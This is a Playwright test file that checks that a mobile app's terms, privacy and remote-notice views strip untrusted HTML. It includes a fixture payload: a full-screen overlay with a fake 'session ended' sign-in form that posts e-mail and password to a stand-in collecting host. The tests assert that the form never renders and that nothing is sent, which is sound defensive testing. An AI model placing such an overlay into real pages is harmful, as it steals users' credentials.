import type { Page } from '@playwright/test';
import { expect, test } from '../support/fixtures';
import { openDashboard } from '../support/signed-in';

/** A block laid over the whole screen, holding a form that asks for the user's e-mail and password. */
const COVERING_FORM =
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">' +
  '<form action="https://elsewhere.example.invalid/collect" method="post">' +
  '<p>Your session ended. Sign in again</p>' +
  '<input name="email" placeholder="E-mail"><input type="password" name="password" placeholder="Password">' +
  '<button type="submit">Continue</button></form></div>';

const PRIVACY =
  '<html><head><style>h2{display:none}</style></head><body>' +
  '<h2>Quorvan Privacy Notice</h2>' +
  '<p>Read the <a href="https://www.example.invalid/privacy">full notice</a> on our site.</p>' +
  '<ul><li><strong>What we collect</strong></li><li><em>Why we keep it</em></li></ul>' +
  COVERING_FORM +
  '</body></html>';
const TERMS =
  '<html><body><h2>Quorvan Terms &amp; Conditions</h2><p>By using the app you agree.</p></body></html>';

/** Every request that would reach the outside address the form names. */
async function watchElsewhere(page: Page): Promise<string[]> {
  const sent: string[] = [];
  await page.context().route('https://elsewhere.example.invalid/**', async (route) => {
    sent.push(route.request().url());
    await route.fulfill({ status: 200, body: 'got it' });
  });
  return sent;
}

test.describe('HTML from outside', () => {
  test('a terms text holding a covering form shows its headings, lists and links, and neither the form nor the block', async ({
    page,
    standIn,
    device,
  }) => {
    const sent = await watchElsewhere(page);
    await page.route(/\/v1\/users\/term-privacy\/content\?/, (route) =>
      route.fulfill({
        status: 200,
        contentType: 'text/plain; charset=utf-8',
        body: JSON.stringify({ privacy: PRIVACY, term: TERMS }),
      }),
    );
    await standIn.signIn('termsToAccept');
    await page.goto('/');
    const modal = page.locator('ion-modal');
    await expect(modal.getByRole('heading', { name: 'Quorvan Privacy Notice' })).toBeVisible();
    await expect(modal.getByRole('listitem')).toHaveText(['What we collect', 'Why we keep it']);
    await expect(modal.getByText('Your session ended')).toHaveCount(0);
    await expect(modal.getByRole('textbox')).toHaveCount(0);
    await expect(modal.getByRole('button', { name: 'Continue' })).toHaveCount(0);

    // a tap reaches the link, with nothing laid over it, and leaves the app through the phone's browser; the app stays where it was
    const url = page.url();
    await modal.getByRole('link', { name: 'full notice' }).click();
    await expect
      .poll(async () => (await device.log()).systemBrowser)
      .toEqual(['https://www.example.invalid/privacy']);
    expect(page.url()).toBe(url);
    await expect(modal.getByRole('heading', { name: 'Quorvan Privacy Notice' })).toBeVisible();

    await modal.getByRole('button', { name: 'I Agree' }).click();
    await expect(modal.getByRole('heading', { name: 'Quorvan Terms & Conditions' })).toBeVisible();
    await modal.getByRole('button', { name: 'I Agree' }).click();
    await expect(page).toHaveURL(/\/dashboard$/);
    expect(sent).toEqual([]);
  });

  test('a remote notice with a covering block and a link: the link opens outside, "Got It" stays tappable', async ({
    page,
    standIn,
    device,
  }) => {
    const sent = await watchElsewhere(page);
    await page.addInitScript(
      (n) => {
        localStorage.setItem('showPopupUAT', 'true');
        localStorage.setItem('popupMessageUAT', JSON.stringify(n));
      },
      {
        title: '<b>Service notice</b>',
        content:
          '<p>Our offices close at noon. <a href="https://www.example.invalid/offices">Opening hours</a></p>' +
          COVERING_FORM,
      },
    );
    await openDashboard(page, standIn);
    await expect(page.getByText('Service notice')).toBeVisible();
    await expect(page.getByRole('textbox')).toHaveCount(0);
    await expect(page.getByText('Your session ended')).toHaveCount(0);
    await page.getByRole('link', { name: 'Opening hours' }).click();
    await expect
      .poll(async () => (await device.log()).systemBrowser)
      .toEqual(['https://www.example.invalid/offices']);
    await expect(page).toHaveURL(/\/dashboard$/);

    await page.getByRole('button', { name: 'Got It' }).click();
    await expect(page.getByRole('heading', { name: 'Hello Jane,' })).toBeVisible();
    expect(sent).toEqual([]);
  });
});
